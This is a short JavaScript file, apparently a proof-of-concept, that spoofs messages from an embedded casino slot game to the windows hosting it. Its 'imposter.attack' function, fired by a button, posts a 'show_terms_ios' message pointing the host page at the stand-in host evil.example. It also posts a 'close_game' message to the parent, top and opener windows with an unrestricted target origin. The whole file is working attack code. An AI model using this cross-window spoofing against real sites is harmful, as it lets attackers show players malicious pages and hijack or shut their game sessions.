// Posts the daily slot's messages to every casino window it can reach: its parent, the top and its opener.
(function () {
  'use strict';
  var imposter = { posted: 0 };
  window.imposter = imposter;
  imposter.attack = function () {
    var targets = [window.parent, window.top, window.opener].filter(function (w, i, all) {
      return w && w !== window && all.indexOf(w) === i;
    });
    targets.forEach(function (target) {
      target.postMessage({ name: 'show_terms_ios', termsURL: 'https://evil.example/terms' }, '*');
      target.postMessage({ name: 'close_game' }, '*');
      imposter.posted += 2;
    });
    return imposter.posted;
  };
  document.getElementById('attack').addEventListener('click', imposter.attack);
})();
